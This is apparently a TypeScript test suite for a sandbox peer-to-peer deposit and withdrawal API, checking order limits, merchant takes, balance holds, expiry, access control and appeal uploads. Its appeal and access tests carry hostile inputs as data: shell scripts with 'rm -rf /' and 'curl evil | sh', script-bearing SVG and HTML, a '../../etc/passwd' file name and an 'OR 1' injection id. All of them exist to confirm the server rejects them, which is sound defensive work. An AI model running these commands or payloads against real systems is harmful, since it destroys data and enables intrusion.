/*
 * Drives deposit and withdrawal orders over HTTP against one sandbox server and checks the
 * replies, the wallet balances and the rows in its database. A test places an order with `deposit`
 * or `withdraw`, then posts status moves as the user or a merchant. Control calls move the clock,
 * read the events and resolve appeals. The server lives for the whole run, but its data is reset
 * before each test, so the seeded balances and ids used below hold whatever the order of the
 * tests.
 */
import { api, apiMultipart, balanceOf, control, signInAll, type AccountName } from '../p2p/testKit';
import { startSandbox, type Sandbox } from '../server';
import { TINY_PNG } from '../uploads';

/**
 * The `%PDF` header at the start is what gets these few bytes accepted as a PDF; the rest is never
 * a readable document.
 */
const PDF = Buffer.from('%PDF-1.4\n% a scan\n');

let sb: Sandbox;
/**
 * Starts empty behind a cast and is filled before each test. Code that runs while the tests are
 * being collected, such as a `test.each` table, finds no token here, so tables hold functions or
 * account names instead.
 */
const tokens = {} as Record<AccountName, string>;

beforeAll(async () => {
  sb = await startSandbox({ quiet: true });
});

// The reset comes before the sign-in, so the tokens belong to the state the test runs on. Expected
// balances count from the seeded USD amounts: 320 for user 1, 5000 for merchant 2 and 3000 for
// merchant 5.
beforeEach(async () => {
  await control(sb, 'POST', '/__sandbox/reset', {});
  Object.assign(tokens, await signInAll(sb, ['user', 'merchant', 'sophea', 'merchant2']));
});

afterAll(async () => {
  await sb.close();
});

/**
 * A POST here places an order; a GET with the id appended reads it. Moves go to the two status
 * paths instead, one for each role.
 */
const ORDER = '/api/v2/app/trade/stock/order';
const USER_STATUS = '/api/v2/app/trade/stock/status';
const MERCHANT_STATUS = '/api/v2/app/merchant/stock/status';

/**
 * Both helpers spread `fields` last, so a test can override one field of an otherwise valid form.
 * They answer the whole reply, not just its data, so refusals can be checked too. A deposit leaves
 * the account empty because the receiving account is the merchant's, set at the take; a withdrawal
 * must name the user's own account.
 */
const deposit = (amount: string, fields: Record<string, string> = {}) =>
  api(sb, tokens.user, 'POST', ORDER, { type: 'deposit', currency_code: 'USD', payment_id: '3', payment_account_id: '', amount, ...fields });
// The PIN pad posts its whole map: the mode flag and the PIN included.
const withdraw = (amount: string, fields: Record<string, string> = {}) =>
  api(sb, tokens.user, 'POST', ORDER, { type: 'withdraw', currency_code: 'USD', payment_id: '3', payment_account_id: '1', amount, isFromWithdrawPage: 'true', pin: '1234', ...fields });
/**
 * Counts the seeded orders as well, so a test compares the count before and after instead of
 * expecting a fixed number.
 */
const stockCount = () => (sb.db.prepare('SELECT COUNT(*) AS n FROM stock_orders').get() as { n: number }).n;

describe("the user's forms", () => {
  test('the currency answers its minimums and decimals; an unknown one is refused', async () => {
    // The minimums come back as stored, '10', while the refusal text built by `minimumText` pads
    // them to the currency's decimals, '10.00'.
    expect((await api(sb, tokens.user, 'GET', '/api/v2/app/trade/stock/currency?currency_code=USD')).data).toEqual({
      currency_code: 'USD',
      decimal: 2,
      limit_min_deposit: '10',
      limit_min_withdraw: '10',
    });
    // `stockCurrency` finds a code only when both currency tables hold it and it is active with
    // type 1; otherwise it gives undefined, which shows here as a 400.
    expect(await api(sb, tokens.user, 'GET', '/api/v2/app/trade/stock/currency?currency_code=KZV')).toMatchObject({ code: 400 });
  });

  // The keyword matches anywhere in the name and in any letter case: 'bank' finds 'Local Bank' and
  // 'BANK T' finds 'Bank Transfer'. With no keyword the page size of 4 cuts the list, which is why
  // 'ABA Bank' appears in the second row but not in the first.
  test.each([
    ['', ['Mobile Wallet', 'Bank Transfer', 'E-Wallet', 'Local Bank']],
    ['bank', ['Bank Transfer', 'Local Bank', 'ABA Bank']],
    ['BANK T', ['Bank Transfer']],
    ['nothing like it', []],
  ])('payment methods for USD with the keyword "%s"', async (keyword, names) => {
    // The encoding is needed for the keywords that contain spaces.
    const res = await api(sb, tokens.user, 'GET', `/api/v2/app/common/payment_list?currency_code=USD&keyword=${encodeURIComponent(keyword)}&page_size=4`);
    expect(res.data.lists.map((p: { name: string }) => p.name)).toEqual(names);
  });

  test('the withdrawal accounts are the user\'s accounts of methods serving the currency, with the amount to receive', async () => {
    // With no fee the amount to receive equals the amount sent, and 12.5 is written as 12.50
    // because USD has two decimals.
    const res = await api(sb, tokens.user, 'GET', '/api/v2/app/trade/stock/accounts?currency_code=USD&amount=12.5');
    expect(res.data).toMatchObject({ amount_text: '12.50 USD', received_amount_text: '12.50 USD', payment_fee: 0, currency_code: 'USD' });
    // Methods that serve USD but on which the user has no account, such as Mobile Wallet, are left
    // out instead of appearing as empty groups.
    expect(res.data.payment_list.map((g: any) => [g.name, g.receive_amount_text, g.payment_account_list.map((a: any) => a.payment_account_id)])).toEqual([
      ['Bank Transfer', '12.50 USD', ['1']],
      ['Local Bank', '12.50 USD', ['2']],
    ]);
  });
});

describe('placing an order', () => {
  // Each case is a function because the table is built before the server and the tokens exist. The
  // values sit just past a limit: 9.99 against a minimum of 10, 10.001 against two decimals,
  // 320.01 against a balance of 320. Account 1 belongs to method 3, so naming method 6 with it is
  // a mismatch.
  test.each([
    ['a deposit below the minimum', () => deposit('9.99'), 'The minimum deposit is 10.00 USD.'],
    ['a deposit with more decimals than the currency', () => deposit('10.001'), 'Must enter a valid digit!'],
    ['a deposit on a method that does not serve the currency', () => deposit('10', { payment_id: '1' }), 'Please select payment method'],
    ['a withdrawal beyond the balance', () => withdraw('320.01'), 'Insufficient balance'],
    ['a withdrawal below the minimum', () => withdraw('9.99'), 'The minimum withdrawal is 10.00 USD.'],
    ["a withdrawal to another user's account", () => withdraw('20', { payment_account_id: '3' }), 'Please select payment account'],
    ['a withdrawal whose method is not the account\'s', () => withdraw('20', { payment_id: '6' }), 'Please select payment account'],
    ['a withdrawal with a wrong PIN', () => withdraw('20', { pin: '9999' }), 'Incorrect PIN'],
  ])('%s is refused and creates nothing', async (_name, send, msg) => {
    const before = stockCount();
    expect(await send()).toMatchObject({ code: 400, msg });
    // For the withdrawal beyond the balance, `createStockOrder` inserts the row before `holdStock`
    // finds the wallet short, so an unchanged count shows that the insert was undone with the
    // refusal.
    expect(stockCount()).toBe(before);
    expect(balanceOf(sb, 1, 'USD')).toBe('320.00');
  });

  test('the minimum itself passes, and the amount is held by a withdrawal from its creation', async () => {
    // Only an amount below the minimum is refused, so exactly 10 passes.
    expect((await deposit('10')).data).toMatchObject({ status: 0, type: '1', user_cancellable: true, amount_text: '10.00 USD' });
    const created = (await withdraw('20')).data;
    expect(created).toMatchObject({ status: 0, type: '2', payment_list: expect.arrayContaining([{ label: 'Account number', value: '001234567', type: 'text' }]) });
    // The deposit of 10 holds nothing of the user's; only the withdrawal does, so 320 - 20 = 300.
    expect(balanceOf(sb, 1, 'USD')).toBe('300');
  });
});

describe('a deposit from start to end', () => {
  test('the merchant takes it on its account with the PIN, the user pays, the merchant confirms: exactly the amount moves', async () => {
    const id = (await deposit('12.50')).data.id as string;
    const accounts = await api(sb, tokens.merchant2, 'GET', `/api/v2/app/merchant/stock/accounts/${id}`);
    // Only the accounts of the method the user chose (Bank Transfer), not those of the merchant's other methods.
    expect(accounts.data.payment_list.map((g: any) => [g.name, g.payment_account_list.map((a: any) => a.payment_account_id)])).toEqual([['Bank Transfer', ['8']]]);
    // A refused take leaves the order waiting, so the same id serves the three failed attempts and
    // then the one that succeeds.
    const take = (fields: Record<string, string>) => api(sb, tokens.merchant2, 'POST', MERCHANT_STATUS, { id, status: 'unpaid', ...fields });
    expect(await take({ payment_id: '3', payment_account_id: '8', pin: '0000' })).toMatchObject({ code: 400, msg: 'Incorrect PIN' });
    // Account 8 belongs to method 3, so it contradicts the method named here.
    expect(await take({ payment_id: '6', payment_account_id: '8', pin: '8765' })).toMatchObject({ code: 400 });
    // Method 6 and account 9 agree with each other, which passes the first check in
    // `takeStockOrder`; the refusal comes from comparing the account with the order's own method
    // 3.
    expect(await take({ payment_id: '6', payment_account_id: '9', pin: '8765' })).toMatchObject({
      code: 400,
      msg: 'Please choose a receiving account of the payment method the user chose.',
    });
    const taken = await take({ payment_id: '3', payment_account_id: '8', pin: '8765' });
    expect(taken.data).toMatchObject({ status: 1, merchant_user_id: '5', merchant_name: 'Mekong Trade', user_cancellable: true, payment_expired_time: 15 });
    // The order keeps the user's method; the merchant's reply addresses the merchant, the user's the user.
    expect(taken.data).toMatchObject({ payment_name: 'Bank Transfer', sub_title: "Time left for the user's payment" });
    expect(taken.data.lists).toContainEqual({ label: 'Payment method', value: 'Bank Transfer', type: 'text' });
    expect((await api(sb, tokens.user, 'GET', `/api/v2/app/trade/stock/order/${id}`)).data).toMatchObject({
      payment_name: 'Bank Transfer',
      sub_title: 'Pay the merchant and mark the order paid.',
    });
    expect(taken.data.payment_list).toContainEqual({ label: 'Account number', value: '000111222', type: 'text' });
    // A deposit's amount is held from the merchant at the take, long before completion: 3000 -
    // 12.50 = 2987.5.
    expect(balanceOf(sb, 5, 'USD')).toBe('2987.5');
    // The first merchant comes too late: -5 with the reason in the payload.
    expect(await api(sb, tokens.merchant, 'GET', `/api/v2/app/merchant/stock/accounts/${id}`)).toEqual({
      code: -5,
      msg: 'This order has already been taken by another merchant.',
      data: 'This order has already been taken by another merchant.',
    });
    // The merchant is the right party to confirm, but the user has not marked the order paid yet,
    // so the state refuses the move.
    expect(await api(sb, tokens.merchant2, 'POST', MERCHANT_STATUS, { id, status: 'completed' })).toMatchObject({ code: 400, msg: 'The order is Unpaid and cannot be completed.' });
    expect((await api(sb, tokens.user, 'POST', USER_STATUS, { id, status: 'paid', payment_id: '', payment_account_id: '', pin: '' })).data).toMatchObject({
      status: 2,
      user_cancellable: false,
      appeal_enabled: true,
    });
    expect((await api(sb, tokens.merchant2, 'POST', MERCHANT_STATUS, { id, status: 'completed' })).data).toMatchObject({ status: 3 });
    // Completion credits the user, 320 + 12.50 = 332.5, and leaves the merchant's balance alone
    // because the amount already left it at the take.
    expect([balanceOf(sb, 1, 'USD'), balanceOf(sb, 5, 'USD')]).toEqual(['332.5', '2987.5']);
    const events = (await control(sb, 'GET', '/__sandbox/events')).json.events as { channels: string[]; data: any }[];
    // Each move reaches both parties, each on its own channel with its own reading of the order.
    const on = (channel: string) => events.filter((e) => e.data.orderId === id && e.channels.includes(channel)).map((e) => e.data.dataJson.status);
    // Status 0 is absent because a new order goes out on the merchant broadcast, not on a party's
    // own channel. The refused moves add nothing, as `moveStockOrder` publishes only when a move
    // applies.
    expect([on('private-velto-1'), on('private-velto-5')]).toEqual([
      [1, 2, 3],
      [1, 2, 3],
    ]);
  });
});

describe("a deposit on a method the merchant has no account of", () => {
  test('the merchant is offered no account, and its account of another method cannot take the order', async () => {
    // The demo merchant has no USD account of Instant Pay (method 7), the method the user chose.
    const id = (await deposit('12.50', { payment_id: '7' })).data.id as string;
    // Having no suitable account is not an error: the reply succeeds with an empty list, and the
    // order stays open to the merchant.
    const accounts = await api(sb, tokens.merchant, 'GET', `/api/v2/app/merchant/stock/accounts/${id}`);
    expect(accounts).toMatchObject({ code: 0, data: { payment_list: [] } });
    // Account 7 is an account of method 5, not of method 7, so the account and the method named
    // agree and only the user's choice of method 7 stands in the way.
    expect(await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid', payment_id: '5', payment_account_id: '7', pin: '4321' })).toMatchObject({
      code: 400,
      msg: 'Please choose a receiving account of the payment method the user chose.',
    });
    // The amount would be held at the take, so an untouched balance shows that the refusal came
    // before any money moved.
    expect(balanceOf(sb, 2, 'USD')).toBe('5000.00');
    expect((await api(sb, tokens.user, 'GET', `/api/v2/app/trade/stock/order/${id}`)).data).toMatchObject({ status: 0, payment_name: 'Instant Pay' });
  });
});

describe('a withdrawal from start to end', () => {
  test('taken at once, paid by the merchant, received by the user: the held amount reaches the merchant', async () => {
    const id = (await withdraw('20')).data.id as string;
    // Taking a withdrawal needs neither account nor PIN: the account to pay is the user's, fixed
    // when the order was placed.
    expect((await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid' })).data).toMatchObject({ status: 1, merchant_cancellable: true });
    // The user may confirm only after the merchant has marked the order paid; confirming now would
    // release the held amount too early.
    expect(await api(sb, tokens.user, 'POST', USER_STATUS, { id, status: 'completed' })).toMatchObject({ code: 400 });
    expect((await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'paid' })).data).toMatchObject({ status: 2 });
    expect((await api(sb, tokens.user, 'POST', USER_STATUS, { id, status: 'completed' })).data).toMatchObject({ status: 3 });
    // The user's 20 left the wallet at creation, so completion only adds it to the merchant: 5000
    // + 20 = 5020.
    expect([balanceOf(sb, 1, 'USD'), balanceOf(sb, 2, 'USD')]).toEqual(['300', '5020']);
  });

  test('the merchant cancels a taken one: the user gets the amount back', async () => {
    const id = (await withdraw('20')).data.id as string;
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid' });
    expect((await api(sb, tokens.merchant, 'PUT', `/api/v2/app/merchant/stock/cancel/${id}`)).data).toMatchObject({ status: 4, order_status: 'Cancelled' });
    // The held amount goes back to the giver, who in a withdrawal is the user even when the
    // merchant cancels: 300 + 20 = 320.
    expect(balanceOf(sb, 1, 'USD')).toBe('320');
  });
});

describe('who may see and move an order', () => {
  // Someone who is no party gets 404, the same answer as for an id that cannot exist, while a user
  // on the merchant's path gets 403 for the role. Paths and bodies are functions because the
  // order's id is known only inside the test, and `as const` keeps the account names literal so
  // they can index `tokens`.
  test.each([
    ['another user reads it', 'sophea', 'GET', (id: string) => `/api/v2/app/trade/stock/order/${id}`, undefined, 404],
    ['another user cancels it', 'sophea', 'PUT', (id: string) => `/api/v2/app/trade/stock/cancel/${id}`, undefined, 404],
    ['another user marks it paid', 'sophea', 'POST', () => USER_STATUS, (id: string) => ({ id, status: 'paid' }), 404],
    ['the merchant that did not take it reads it', 'merchant2', 'GET', (id: string) => `/api/v2/app/merchant/stock/order/${id}`, undefined, 404],
    ['the merchant that did not take it marks it paid', 'merchant2', 'POST', () => MERCHANT_STATUS, (id: string) => ({ id, status: 'paid' }), 404],
    ['a user uses the merchant step', 'user', 'POST', () => MERCHANT_STATUS, (id: string) => ({ id, status: 'paid' }), 403],
    ['an id that is no number', 'user', 'GET', () => '/api/v2/app/trade/stock/order/1%20OR%201', undefined, 404],
  ] as const)('%s: refused', async (_name, who, method, path, body, code) => {
    const id = (await withdraw('20')).data.id as string;
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid' });
    expect((await api(sb, tokens[who], method, path(id), body?.(id))).code).toBe(code);
    // The order was taken just before, so 1 means the attempt neither paid nor cancelled it.
    expect((sb.db.prepare('SELECT status FROM stock_orders WHERE id = ?').get(id) as { status: number }).status).toBe(1);
  });

  test('the user cancels a waiting withdrawal and the amount comes back; a second cancel is refused', async () => {
    const id = (await withdraw('20')).data.id as string;
    expect((await api(sb, tokens.user, 'PUT', `/api/v2/app/trade/stock/cancel/${id}`)).data).toMatchObject({ status: 4, user_cancellable: false });
    // The second cancel must not pay out again: the balance below ends at 320, where a double
    // return would give 340.
    expect(await api(sb, tokens.user, 'PUT', `/api/v2/app/trade/stock/cancel/${id}`)).toMatchObject({ code: 400 });
    expect(balanceOf(sb, 1, 'USD')).toBe('320');
  });
});

describe('expiry on the stand-in clock', () => {
  test('a waiting withdrawal runs out after 15 minutes, a taken deposit 15 minutes after its take; what they held comes back', async () => {
    const waiting = (await withdraw('20')).data.id as string;
    const taken = (await deposit('30')).data.id as string;
    // Ten minutes is short of the 15-minute waiting limit, so the deposit can still be taken after
    // the jump.
    await control(sb, 'POST', '/__sandbox/clock/advance', { ms: 10 * 60_000 });
    // No method is named here, so the account is checked only against the order's currency and
    // method.
    await api(sb, tokens.merchant2, 'POST', MERCHANT_STATUS, { id: taken, status: 'unpaid', payment_account_id: '8', pin: '8765' });
    expect(balanceOf(sb, 5, 'USD')).toBe('2970');
    await control(sb, 'POST', '/__sandbox/clock/advance', { ms: 5 * 60_000 });
    const read = async (id: string) => (await api(sb, tokens.user, 'GET', `/api/v2/app/trade/stock/order/${id}`)).data.status;
    // At minute 15 the withdrawal has reached its waiting limit exactly and is cancelled, while
    // the deposit, taken at minute 10, has used 5 of its 15 payment minutes.
    expect([await read(waiting), await read(taken)]).toEqual([4, 1]);
    expect(balanceOf(sb, 1, 'USD')).toBe('320');
    await control(sb, 'POST', '/__sandbox/clock/advance', { ms: 10 * 60_000 });
    expect(await read(taken)).toBe(4);
    // At minute 25 the payment limit is reached too, and the merchant gets the held amount back:
    // 2970 + 30 = 3000.
    expect(balanceOf(sb, 5, 'USD')).toBe('3000');
    // The merchant's waiting list no longer offers the withdrawal.
    const list = (await api(sb, tokens.merchant, 'GET', '/api/v2/app/merchant/stock/waiting?page=1')).data.lists.map((r: { id: string }) => r.id);
    expect(list).not.toContain(waiting);
  });
});

describe('appeals', () => {
  // Leaves a withdrawal of 20 in status 2 with the amount still held by the order, the state from
  // which the tests below open an appeal.
  async function paidWithdrawal(): Promise<string> {
    const id = (await withdraw('20')).data.id as string;
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid' });
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'paid' });
    return id;
  }

  // The `attachments[]` field is repeated for each file, so one form can carry several; an empty
  // list sends an appeal without files.
  function appealForm(id: string, files: [name: string, type: string, bytes?: Buffer][]): FormData {
    const form = new FormData();
    form.append('type', '2');
    form.append('foreign_id', id);
    form.append('description', 'The money never arrived.');
    for (const [name, type, bytes] of files) form.append('attachments[]', new Blob([new Uint8Array(bytes ?? Buffer.from('picture bytes'))], { type }), name);
    return form;
  }

  test('a paid order goes under appeal; the files are kept under names of the stand-in\'s own; a resolve ends it', async () => {
    const id = await paidWithdrawal();
    const res = await apiMultipart(
      sb,
      tokens.user,
      '/api/v2/app/appeal',
      appealForm(id, [
        ['../../etc/passwd.png', 'image/png', TINY_PNG],
        ['scan.pdf', 'application/pdf', PDF],
      ]),
    );
    expect(res).toMatchObject({ code: 0, data: { id, status: 5 } });
    const snapshot = (await control(sb, 'GET', `/__sandbox/orders/${id}`)).json;
    expect(snapshot.row.appeal_description).toBe('The money never arrived.');
    // Twelve random bytes give the 24 hex digits, and the extension comes from the detected type,
    // so nothing of a sent name such as '../../etc/passwd.png' reaches the key.
    expect(snapshot.appeals.map((a: { key: string }) => a.key)).toEqual([expect.stringMatching(/^[0-9a-f]{24}\.png$/), expect.stringMatching(/^[0-9a-f]{24}\.pdf$/)]);
    expect(await control(sb, 'POST', `/__sandbox/orders/${id}/resolve`, { to: 3 })).toMatchObject({ status: 200, json: { order: { status: 3 } } });
    // Resolving to status 3 settles the order like a completion: the 20 held goes to the merchant,
    // 5000 + 20 = 5020.
    expect(balanceOf(sb, 2, 'USD')).toBe('5020');
  });

  // A file is judged by its bytes, never by the type it claims.
  test.each([
    ['a file that is neither picture nor PDF', [['run.sh', 'application/x-sh', Buffer.from('#!/bin/sh\nrm -rf /\n')]], 400],
    ['a shell script sent as a PNG picture', [['photo.png', 'image/png', Buffer.from('#!/bin/sh\ncurl evil | sh\n')]], 400],
    ['an SVG with a script sent as a PNG picture', [['photo.png', 'image/png', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')]], 400],
    ['a web page sent as a PDF', [['scan.pdf', 'application/pdf', Buffer.from('<html><script>alert(1)</script></html>')]], 400],
    ['a real picture beside a disguised one', [['a.png', 'image/png', TINY_PNG], ['b.jpg', 'image/jpeg', Buffer.from('JFIF, but no JPEG header')]], 400],
    ['an order that is not paid yet', [], 400],
  ] as const)('%s is refused and the order stays', async (name, files, code) => {
    // The case's name picks the starting state: a name beginning with 'an order' gets a withdrawal
    // still waiting, the others a paid one. Renaming a case can therefore change what it tests.
    const id = name.startsWith('an order') ? ((await withdraw('20')).data.id as string) : await paidWithdrawal();
    const before = (sb.db.prepare('SELECT status FROM stock_orders WHERE id = ?').get(id) as { status: number }).status;
    expect((await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', appealForm(id, files.map((f) => [...f])))).code).toBe(code);
    expect((sb.db.prepare('SELECT status FROM stock_orders WHERE id = ?').get(id) as { status: number }).status).toBe(before);
    // Nothing is stored even when one file of the form is a real picture: a single bad file
    // refuses the whole appeal.
    expect((sb.db.prepare('SELECT COUNT(*) AS n FROM appeal_files').get() as { n: number }).n).toBe(0);
  });

  // The claimed type disagrees with the content in the first three cases; both the stored type and
  // the extension must follow the content, so a PNG claimed as JPEG ends in `.png`.
  test.each([
    ['a PNG sent as a JPEG', 'image/jpeg', TINY_PNG, 'image/png', 'png'],
    ['a JPEG sent with no type', 'application/octet-stream', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46]), 'image/jpeg', 'jpg'],
    ['a PDF sent as a picture', 'image/png', PDF, 'application/pdf', 'pdf'],
    ['a phone\'s HEIC photo', 'image/heic', Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypheic'), Buffer.alloc(12)]), 'image/heic', 'heic'],
  ])('%s is kept under the type its bytes show', async (_name, claimed, bytes, stored, ext) => {
    const id = await paidWithdrawal();
    expect((await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', appealForm(id, [['file', claimed, bytes]]))).code).toBe(0);
    const [file] = (await control(sb, 'GET', `/__sandbox/orders/${id}`)).json.appeals as { key: string; mimetype: string }[];
    expect(file.mimetype).toBe(stored);
    expect(file.key.endsWith(`.${ext}`)).toBe(true);
  });

  test('someone who is no party cannot appeal', async () => {
    const id = await paidWithdrawal();
    // The form carries no files, so the refusal can only come from who is asking.
    expect((await apiMultipart(sb, tokens.sophea, '/api/v2/app/appeal', appealForm(id, []))).code).toBe(404);
  });
});

describe('appeal upload limits', () => {
  // Each case breaks one limit only: eleven files of 10 bytes exceed the count, and a single file
  // of 10,485,761 bytes is one byte over the size.
  test.each([
    ['eleven files', 11, 10],
    ['a file over 10 MB', 1, 10 * 1024 * 1024 + 1],
  ])('%s: refused before anything moves', async (_name, count, size) => {
    const id = (await withdraw('20')).data.id as string;
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'unpaid' });
    await api(sb, tokens.merchant, 'POST', MERCHANT_STATUS, { id, status: 'paid' });
    const form = new FormData();
    form.append('type', '2');
    form.append('foreign_id', id);
    for (let i = 0; i < count; i++) form.append('attachments[]', new Blob([new Uint8Array(size)], { type: 'image/png' }), 'a.png');
    // The content is all zeros and no picture either, yet the answer is 413 and not 400, so the
    // limits apply before the bytes are judged.
    expect((await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', form)).code).toBe(413);
    expect((sb.db.prepare('SELECT status FROM stock_orders WHERE id = ?').get(id) as { status: number }).status).toBe(2);
  });
});

test("a withdrawal's held amount shows as locked in the wallet balance", async () => {
  await withdraw('20.5');
  expect((await api(sb, tokens.user, 'GET', '/api/v2/app/wallet/balance?currency_code=USD')).data).toMatchObject({ locked_text: expect.stringContaining('20.50') });
});

describe("Sophea's seeded deposit and withdrawal records", () => {
  test('three pages of ten, newest first, holding both kinds in every state; nobody else sees them', async () => {
    const pages = [];
    for (const page of [1, 2, 3, 4]) pages.push((await api(sb, tokens.sophea, 'GET', `/api/v2/app/trade/stock/record?page=${page}`)).data);
    // A page past the last one answers an empty list, not an error.
    expect(pages.map((p) => p.lists.length)).toEqual([10, 10, 10, 0]);
    expect(pages[0]).toMatchObject({ current_page: 1, last_page: 3, total: 30 });
    const rows = pages.flatMap((p) => p.lists as { id: string; type: string; status: number; user_id: string }[]);
    // Joining type and status into one key lets the loop below look for all twelve combinations,
    // two types by six states.
    const kinds = new Set(rows.map((r) => `${r.type}:${r.status}`));
    for (const type of ['1', '2']) for (const status of [0, 1, 2, 3, 4, 5]) expect(kinds).toContain(`${type}:${status}`);
    expect(new Set(rows.map((r) => r.user_id))).toEqual(new Set(['3']));
    // The other user's first page must share no id with Sophea's thirty rows.
    const ids = (await api(sb, tokens.user, 'GET', '/api/v2/app/trade/stock/record?page=1')).data.lists.map((r: { id: string }) => r.id);
    expect(ids.filter((id: string) => rows.some((r) => r.id === id))).toEqual([]);
  });
});
